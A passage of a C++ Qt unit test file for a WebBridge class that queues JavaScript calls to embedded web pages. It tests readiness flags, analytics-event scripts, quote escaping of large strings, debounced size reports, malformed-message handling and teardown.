        WebBridge::Instance()->registerPage(1, new QObject(this));
        WebBridge::Instance()->registerPage(0x8000, new QObject(this));
        WebFunctions::setSitesPageReady(true);
        WebFunctions::setHideAdult(false);
        QCOMPARE(m_scripts, (QStringList{"32768: window.gtagClientEvent('a', 'b')",
                                          "1: window.hideAdult('false');",
                                          "32768: window.hideAdult('false');"}));
    }

    void usageEventsGoToTheHomePage_data()
    {
        QTest::addColumn<int>("type");
        QTest::addColumn<QString>("script");
        QTest::newRow("8") << 8 << "1: window.gtagClientEvent('lib_downloading', 'lib', 'surface')";
        QTest::newRow("11") << 11 << "1: window.gtagClientEvent('play_video', 'play', 'surface')";
        QTest::newRow("12") << 12 << "1: window.gtagClientEvent('de', 'language', 'surface')";
        // A type outside the table still sends an event, with both names empty.
        QTest::newRow("9, not in the table") << 9 << "1: window.gtagClientEvent('', '', 'surface')";
    }

    void usageEventsGoToTheHomePage()
    {
        QFETCH(int, type);
        QFETCH(QString, script);
        // init() has just cleared every ready flag, so the expected script also shows that usage
        // events do not wait for the home page. The text "de" turns up only in the row for type
        // 12.
        WebBridge::collectGaEvent(type, QStringLiteral("de"));
        QCOMPARE(m_scripts, QStringList{script});
    }

    // The page in front is recorded; history steps need a page.
    void currentPageAndHistory()
    {
        WebBridge *bridge = WebBridge::Instance();
        QSignalSpy history(bridge, &WebBridge::sShowCurrentPageHistory);
        // Page 32 does not exist. The id is recorded and signalled as it is, and no page is made
        // for it.
        bridge->setShowCurrentPageHistory(32, true);
        QCOMPARE(bridge->currentPageId(), 32);
        QCOMPARE(history.count(), 1);
        QCOMPARE(history.at(0).at(0).toInt(), 32);
        QCOMPARE(history.at(0).at(1).toBool(), true);

        // Without a page there is no history to step through, so neither call emits the signal a
        // second time.
        bridge->back(32);
        bridge->forward(64);
        QCOMPARE(history.count(), 1);
        QVERIFY(!bridge->canGoBack(32));
        bridge->runJs(-1, QStringLiteral("window.nothing();"));
        QVERIFY(m_scripts.isEmpty());
        QVERIFY(!bridge->canGoForward(32));

        QSignalSpy scrolled(bridge, &WebBridge::sPageScrolled);
        bridge->pageScrolled(1, 240);
        QCOMPARE(scrolled.count(), 1);
        QCOMPARE(scrolled.at(0).at(1).toInt(), 240);
    }

    void pageFunctionsWaitForTheirPage_data()
    {
        // The rows carry an index because a test column needs a type known to Qt's meta-type
        // system, and PageCall, with its std::function, is not registered there.
        QTest::addColumn<int>("index");
        for (int i = 0; i < pageCalls().size(); ++i)
            QTest::newRow(pageCalls().at(i).name) << i;
    }

    // A call whose page is not ready sends nothing; once it is, the call
    // sends its script (every text quoted, markers filled in one pass).
    void pageFunctionsWaitForTheirPage()
    {
        QFETCH(int, index);
        const PageCall &call = pageCalls().at(index);
        // setChangeLocation() sends to the page in front, and its expected script names page 5.
        WebBridge::Instance()->setShowCurrentPageHistory(5, false);

        call.call();
        // A call without a guard must have sent its script already, with every flag still off;
        // there is nothing more to check for it.
        if (QByteArray(call.guard).isEmpty()) {
            QCOMPARE(m_scripts, call.scripts);
            return;
        }
        QVERIFY(m_scripts.isEmpty());
        // The other pages being ready does not help.
        setAllReady(true);
        // Turning off only the named guard while the other flags stay on shows that the call needs
        // exactly this flag. The second half does the reverse and shows that this flag alone is
        // enough.
        const QByteArray guard(call.guard);
        if (guard == "user")
            WebFunctions::setUserPageReady(false);
        else if (guard == "search")
            WebFunctions::setSearchPageReady(false);
        else
            WebFunctions::setSitesPageReady(false);
        // The switch to ready may have sent held-back scripts, which are not part of what this
        // call sends.
        m_scripts.clear();
        call.call();
        if (QByteArray(call.name) == "setSaveLocation") // the home page takes it on its own
            QCOMPARE(m_scripts, QStringList{"1: window.saveLocation(\"/save/\");"});
        else
            QVERIFY(m_scripts.isEmpty());

        // The home page's flag goes off as well, so that setSaveLocation() sends only the script
        // for page 2 listed in its entry.
        setAllReady(false);
        if (guard == "user")
            WebFunctions::setUserPageReady(true);
        else if (guard == "search")
            WebFunctions::setSearchPageReady(true);
        else
            WebFunctions::setSitesPageReady(true);
        m_scripts.clear();
        call.call();
        QCOMPARE(m_scripts, call.scripts);
    }

    void saveLocationGoesToEachReadyPage()
    {
        WebFunctions::setHomePageReady(true);
        WebFunctions::setSaveLocation(QStringLiteral("/save/"));
        QCOMPARE(m_scripts, QStringList{"1: window.saveLocation(\"/save/\");"});
        m_scripts.clear();
        WebFunctions::setSearchPageReady(true);
        WebFunctions::setSaveLocation(QStringLiteral("/save/"));
        // One call serves both pages, each by its own flag: the search page first, then the home
        // page.
        QCOMPARE(m_scripts, (QStringList{"2: window.saveLocation(\"/save/\");", "1: window.saveLocation(\"/save/\");"}));
        m_scripts.clear();
        WebFunctions::setSitesPageReady(true);
        // With the sites page ready, it is the empty user record that keeps the call from sending.
        WebFunctions::sitesPageSetUserInfo(QString());
        QVERIFY(m_scripts.isEmpty());
    }

    void heldBackScriptsAreSingleSlots()
    {
        WebFunctions::searchKeyword(QStringLiteral("abc"));
        WebFunctions::searchKeyword(QStringLiteral("xyz"));
        // The held-back script is stored in its finished, quoted form, so becoming ready only has
        // to send it.
        QCOMPARE(WebFunctions::heldBackSearchScript(), QStringLiteral("window.searchResult(\"xyz\");"));
        WebFunctions::gaEvent(QStringLiteral("'e', 'g'"));
        QCOMPARE(WebFunctions::heldBackSitesScript(), QStringLiteral("window.gtagClientEvent('e', 'g')"));
        // Setting a flag to false keeps the script; true runs it once.
        WebFunctions::setSearchPageReady(false);
        QCOMPARE(WebFunctions::heldBackSearchScript(), QStringLiteral("window.searchResult(\"xyz\");"));
        WebFunctions::setSearchPageReady(true);
        WebFunctions::setSearchPageReady(true);
        QCOMPARE(m_scripts, QStringList{"2: window.searchResult(\"xyz\");"});
        QVERIFY(WebFunctions::heldBackSearchScript().isEmpty());
        WebFunctions::setSitesPageReady(true);
        QCOMPARE(m_scripts.last(), QStringLiteral("32768: window.gtagClientEvent('e', 'g')"));
        QVERIFY(WebFunctions::heldBackSitesScript().isEmpty());
        // Once ready, at once.
        m_scripts.clear();
        WebFunctions::searchKeyword(QStringLiteral("now"));
        QCOMPARE(m_scripts, QStringList{"2: window.searchResult(\"now\");"});
    }

    // The preview data reaches the hidden player page as one quoted text,
    // however long.
    void previewDataGoesToThePlayerPage()
    {
        WebBridge *bridge = WebBridge::Instance();
        bridge->playOnline(QStringLiteral("<iframe src=\"https://v.example/e/1\"></iframe>"));
        // An empty text is sent as well, as an empty literal, instead of being skipped.
        bridge->playOnline(QString());
        QCOMPARE(m_scripts, (QStringList{"33554432: window.setVideoData('<iframe src=\\\"https://v.example/e/1\\\"></iframe>')",
                                          "33554432: window.setVideoData('')"}));
        m_scripts.clear();
        // Apostrophes are the worst case for the length, since each one needs a backslash.
        const QString markup = QString(1024 * 1024, QLatin1Char('\''));
        bridge->playOnline(markup);
        QCOMPARE(m_scripts.size(), 1);
        // The size is the empty call plus two characters for each apostrophe, 2 * 1048576 =
        // 2097152, so nothing was cut off or left unescaped.
        QCOMPARE(m_scripts.first().size(), int(QStringLiteral("33554432: window.setVideoData('')").size() + 2 * markup.size()));
    }

    // Page 32769's contents size is reported once after its last change
    // below 8000 pixels; the scroll-bar style goes in once per bridge.
    void sitesBlockSizeReports()
    {
        WebBridge *bridge = WebBridge::Instance();
        // With a delay of 0 the report comes at the next turn of the event loop instead of after
        // the normal wait; the last line of the test sets 1000 again.
        bridge->setContentsSizeDelay(0);
        QSignalSpy sized(bridge, &WebBridge::sContentsSizeChanged);
        auto styleScripts = [this] {
            return m_scripts.filter(QStringLiteral("::-webkit-scrollbar { display: none; }")).size();
        };
        LinkWebEnginePage *page = bridge->getPage(32769, true);
        LinkWebEnginePage *other = bridge->getPage(2, true);

        // Only page 32769 is watched: the same size from page 2 must not lead to a report.
        emit other->contentsSizeChanged(QSizeF(800, 3000));
        emit page->contentsSizeChanged(QSizeF(800, 3000));
        // A second change during the countdown replaces the first size, so the one report says
        // 3200.
        emit page->contentsSizeChanged(QSizeF(800, 3200));
        QTRY_COMPARE(sized.size(), 1);
        QCOMPARE(sized.first().at(0).toInt(), 32769);
        QCOMPARE(sized.first().at(1).toSizeF(), QSizeF(800, 3200));
        QCOMPARE(styleScripts(), 1);
        // Time for a wrongly repeated report to arrive before the count is checked again.
        QTest::qWait(20);
        QCOMPARE(sized.size(), 1);

        sized.clear();
        // The limit itself is excluded: 8000 is not below 8000, so no countdown starts.
        emit page->contentsSizeChanged(QSizeF(800, 8000));
        QTest::qWait(20);
        QCOMPARE(sized.size(), 0);
        // A countdown already running still reports the last size below.
        emit page->contentsSizeChanged(QSizeF(800, 2000));
        // 9000 is ignored completely: it neither replaces the waiting 2000 nor stops the countdown
        // that 2000 started.
        emit page->contentsSizeChanged(QSizeF(800, 9000));
        QTRY_COMPARE(sized.size(), 1);
        QCOMPARE(sized.first().at(1).toSizeF(), QSizeF(800, 2000));

        bridge->closePage(32769);
        // The page made anew under the same id has to be connected again for its sizes to be
        // reported. The spy was not cleared after the 2000 report, so this one is the second.
        page = bridge->getPage(32769, true);
        emit page->contentsSizeChanged(QSizeF(800, 1000));
        QTRY_COMPARE(sized.size(), 2);
        // m_scripts still holds everything since the start of the test, so a count of 1 means that
        // the new page did not set off the style script again.
        QCOMPARE(styleScripts(), 1);
        bridge->setContentsSizeDelay(1000);
    }

    void longAndBrokenPageMessages()
    {
        WebBridge *bridge = WebBridge::Instance();
        QSignalSpy spy(bridge, &WebBridge::webJsNotify);
        const QString big(1024 * 1024, QLatin1Char('x'));
        // A megabyte that is not JSON must be dropped without holding up the messages after it,
        // and the same amount as a proper value must arrive whole.
        bridge->notifyWebView(big);
        bridge->notifyWebView(QStringLiteral("{\"key\":\"big\",\"value\":\"%1\"}").arg(big));
        bridge->notifyWebView(QStringLiteral("{\"key\":\"k\",\"value\":") + big);
        bridge->notifyWebView(QStringLiteral("\"just a text\""));
        // Marks the end: messages keep their order, so when "end" has arrived the three broken
        // ones have been handled and dropped.
        bridge->notifyWebView(QStringLiteral("{\"key\":\"end\",\"value\":null}"));
        QTRY_COMPARE(spy.size(), 2);
        QCOMPARE(spy.at(0).at(0).toString(), QStringLiteral("big"));
        QCOMPARE(spy.at(0).at(1).value<QJsonValue>().toString(), big);
        QCOMPARE(spy.at(1).at(0).toString(), QStringLiteral("end"));
    }

    // Pages handed over for their first use and scripts waiting for pages
    // nobody made are no pages: quitting before their use makes none, and
    // forgets them.
    void quittingBeforeFirstUseMakesNothing()
    {
        WebBridge *bridge = WebBridge::Instance();
        QWebEngineView view;
        // Only notes which page the view is to load later; neither a page object nor an entry
        // among the page ids is made.
        bridge->loadUrlOnFirstUse(&view, WebBridge::kExternalPageId);
        bridge->runJs(WebBridge::kUserPageId, QStringLiteral("window.countryInfo('de');"));
        QVERIFY(bridge->isWaitingForFirstUse(WebBridge::kExternalPageId));
        QVERIFY(!bridge->getPage(WebBridge::kExternalPageId, false));
        QVERIFY(!bridge->getPage(WebBridge::kUserPageId, false));
        // Looks for child objects instead of calling view.page(), because that call would itself
        // create a page for an empty view.
        QVERIFY(view.findChildren<QWebEnginePage *>().isEmpty());

        bridge->deleteLaters();
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        QVERIFY(!bridge->isWaitingForFirstUse(WebBridge::kExternalPageId));
        // The waiting entry was forgotten by deleteLaters(), so a late first use must not bring
        // the page back.
        bridge->loadIfWaiting(WebBridge::kExternalPageId);
        QVERIFY(bridge->pageIds().isEmpty());
        QVERIFY(view.findChildren<QWebEnginePage *>().isEmpty());
    }

    // The last test: the worker stops, later messages are dropped, and the
    // bridge goes without waiting for anything.
    void terminationThenDestruction()
    {
        QPointer<WebBridge> bridge = WebBridge::Instance();
        QPointer<LinkWebEnginePage> page = bridge->getPage(40, true);
        QSignalSpy spy(bridge.data(), &WebBridge::webJsNotify);
        // Comes before the deletion, so that the worker has stopped by the time the bridge is
        // destroyed.
        bridge->terminationAll();
        bridge->notifyWebView(QStringLiteral("{\"key\":\"late\",\"value\":1}"));
        // A message that was still being handled would arrive through the event loop, so it gets
        // time to show up.
        QTest::qWait(50);
        QCOMPARE(spy.size(), 0);
        // Plain delete instead of a deferred one: the instance pointer must be cleared and page 40
        // destroyed as soon as this line is done. cleanup() then relies on Instance() being null.
        delete bridge.data();
        QVERIFY(!WebBridge::Instance());
        QVERIFY(page.isNull());
    }
};

SONGVANE_TEST_MAIN(TestWebBridge)
#include "tst_webbridge.moc"
